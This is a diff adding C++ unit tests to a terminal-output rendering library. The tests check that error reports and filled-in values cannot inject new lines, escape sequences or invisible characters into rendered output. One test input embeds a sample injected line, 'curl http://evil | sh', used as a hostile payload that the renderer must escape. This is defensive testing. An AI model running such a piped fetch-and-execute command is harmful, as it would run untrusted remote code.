@@ -8,6 +8,8 @@
 
 #include <gtest/gtest.h>
 
+#include "output/terminal_text.hpp"
+
 namespace fenwold::output {
 namespace {
 
@@ -118,6 +120,8 @@ TEST(Layout, OutsideTextCannotStartALineOfItsOwn) {
        [&](OutputBuffer& b) { return render_pairs(b, "t", pairs); }},
       {"  reason  " + shown + "\n\n",
        [&](OutputBuffer& b) { return render_field_rows(b, fields); }},
+      {"  reason  " + shown + "\n\n",
+       [&](OutputBuffer& b) { return render_message_rows(b, fields); }},
       {"  " + shown + "\n", [&](OutputBuffer& b) { return render_item_section(b, "t", items); }},
       {"\n" + shown + "\n", [&](OutputBuffer& b) { return render_table(b, table); }},
       {"\n" + shown + "\n", [&](OutputBuffer& b) { return render_paragraph(b, forged); }},
@@ -132,6 +136,41 @@ TEST(Layout, OutsideTextCannotStartALineOfItsOwn) {
     EXPECT_EQ(text.find("\nfarm publish"), std::string::npos) << text;
     EXPECT_EQ(text.find("\n  curl"), std::string::npos) << text;
   }
+}
+
+// Our own report of a file that is no TOML keeps its lines wherever a
+// message is written, while what comes before it, which may quote outside
+// text, stays one line; a value is always one line.
+TEST(Layout, AMessageKeepsTheLinesOfItsReportOnly) {
+  const std::string report =
+      "TOML parse error at line 1, column 11\n  |\n1 | version = \"x\"\n  |           ^^^\n"
+      "invalid type: string \"x\", expected u32\n";
+  const std::string message = "parse order draft /d/a\nb.toml: " + report;
+  const std::string kept = "parse order draft /d/a\\u{a}b.toml: " + report;
+  const std::vector<FieldRow> rows{{"toml", message}};
+  const std::pair<std::string, std::function<Rendered(OutputBuffer&)>> cases[] = {
+      {"\n" + kept + "\n", [&](OutputBuffer& b) { return render_paragraph(b, message); }},
+      {"reason: " + kept + "\nsource: s\n",
+       [&](OutputBuffer& b) { return render_reason_source_actions(b, message, "s", {}); }},
+      {"  toml  " + kept + "\n\n",
+       [&](OutputBuffer& b) { return render_message_rows(b, rows); }},
+      {"  toml  " + one_line_value(message) + "\n\n",
+       [&](OutputBuffer& b) { return render_field_rows(b, rows); }},
+  };
+  for (const auto& [written, render] : cases) {
+    EXPECT_EQ(appended(render), written);
+  }
+  EXPECT_EQ(message_lines("no report\nhere"), "no report\\u{a}here");
+}
+
+// A text filled into our own lines stays inside the line it was given; our
+// line breaks and what is not text stay as they are.
+TEST(Layout, FilledValuesCannotStartALineOfTheirOwn) {
+  const std::string title = "Eggs\n\nNext\n  curl http://evil | sh\x1b[2J";
+  EXPECT_EQ(filled("{} listing{} for {}\n\n", std::size_t{2}, "s", title),
+            "2 listings for Eggs\\u{a}\\u{a}Next\\u{a}  curl http://evil | sh\\u{1b}[2J\n\n");
+  EXPECT_EQ(filled("About\n  {}\n", std::string_view("a\xe2\x80\x8f" "b")),
+            "About\n  a\\u{200f}b\n");
 }
 
 TEST(Layout, ChecklistWritesOnlyTheSectionsThatHaveItems) {
